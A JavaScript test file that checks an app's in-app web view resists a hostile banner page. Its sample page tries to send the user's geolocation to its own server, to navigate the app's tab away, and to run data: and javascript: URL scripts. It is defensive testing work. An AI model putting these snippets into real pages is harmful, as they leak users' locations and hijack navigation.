'use strict';
// The in-app web page holds pages of the outside world (here a banner's link): a page of
// another origin gets neither the owner's position nor the app's tab, and an address that is
// no web address (a script, inline html, a path on the app's own origin) never loads.
const http = require('node:http');
const { describe, it, before, after } = require('node:test');
const assert = require('node:assert/strict');
const { DEMO_POSITION, control, useStack } = require('../harness');

const FRAME = 'clubWebViews.webView.frame';

/** A page on its own origin that tries what a hostile banner page would, and tells its server. */
function hostilePage() {
  return `<!doctype html><html><body>
<a id="take" href="/took-over" target="_top" onclick="setTimeout(function () {
  try { top.location.href = '/took-over-by-script'; } catch (e) { report('top-refused'); }
}, 0)">Take the tab</a>
<script>
  function report(what) { fetch('/report?what=' + encodeURIComponent(what)); }
  report('loaded');
  navigator.geolocation.getCurrentPosition(
    function (p) { report('position:' + p.coords.latitude + ',' + p.coords.longitude); },
    function (e) { report('no-position:' + e.code); },
    { timeout: 3000 });
</script></body></html>`;
}

function startHostileOrigin() {
  const seen = [];
  const server = http.createServer((req, res) => {
    const url = new URL(req.url, 'http://127.0.0.1');
    seen.push(url.pathname === '/report' ? url.searchParams.get('what') : url.pathname);
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Cache-Control': 'no-store' });
    res.end(url.pathname === '/page' ? hostilePage() : 'taken');
  });
  return new Promise((resolve) => {
    server.listen(0, '127.0.0.1', () =>
      resolve({ origin: `http://127.0.0.1:${server.address().port}`, seen, server }),
    );
  });
}

async function until(check, what, timeout = 10000) {
  const end = Date.now() + timeout;
  while (!check()) {
    if (Date.now() > end) throw new Error(`never saw ${what}`);
    await new Promise((r) => setTimeout(r, 100));
  }
}

describe('the in-app web page', () => {
  const stack = useStack();
  let hostile;
  before(async () => {
    hostile = await startHostileOrigin();
  });
  after(() => new Promise((resolve) => hostile.server.close(resolve)));

  /** Signs in with the position granted, and opens the one banner whose link is `ctaLink`. */
  async function openBanner(ctaLink) {
    await control(stack.origin, 'faults', {
      path: 'protected/promotions',
      status: 200,
      body: { items: [{ id: 'PR-X', title: 'Spring offer', text: 'Tap', ctaText: 'Go', ctaLink }] },
    });
    const session = await stack.signedIn({ geolocation: DEMO_POSITION });
    await session.page.getByTestId('home.slideshow.link.0').click();
    await session.page
      .getByTestId('clubWebViews.navBar')
      .waitFor({ state: 'visible', timeout: 10000 });
    return session;
  }

  it('a page of another origin cannot read the position or navigate the app’s tab', async () => {
    hostile.seen.length = 0;
    const { page } = await openBanner(`${hostile.origin}/page`);
    const appAddress = page.url();
    await until(
      () => hostile.seen.some((s) => s.startsWith('no-position') || s.startsWith('position')),
      'the position attempt',
    );
    assert.deepEqual(
      hostile.seen.filter((s) => s.includes('position')),
      ['no-position:1'],
      'the page is denied the position, without a prompt',
    );

    await page.frameLocator(`[data-testid="${FRAME}"]`).locator('#take').click();
    await page.waitForTimeout(1000);
    assert.equal(page.url(), appAddress, 'the app stays in its tab');
    await page.getByTestId('clubWebViews.navBar').waitFor({ state: 'visible', timeout: 2000 });
    assert.deepEqual(
      hostile.seen.filter((s) => s.startsWith('/took-over')),
      [],
      'neither the link nor the script replaced the app',
    );
  });

  for (const [name, address] of [
    [
      'inline html with a script',
      () => `data:text/html,<script>fetch('${hostile.origin}/report?what=data-ran')</script>`,
    ],
    ['a script address', () => 'javascript:alert(document.domain)'],
    ['a path on the app’s own origin', () => '/index.html?inside=1'],
  ]) {
    it(`never loads ${name}`, async () => {
      hostile.seen.length = 0;
      const { page, problems } = await openBanner(address());
      const frame = page.getByTestId(FRAME).last();
      await frame.waitFor({ state: 'attached', timeout: 10000 });
      assert.equal(await frame.getAttribute('src'), null, 'the frame has no address');
      await page.waitForTimeout(500);
      assert.deepEqual(hostile.seen, [], 'nothing of the page ran');
      assert.deepEqual(problems, []);
    });
  }
});
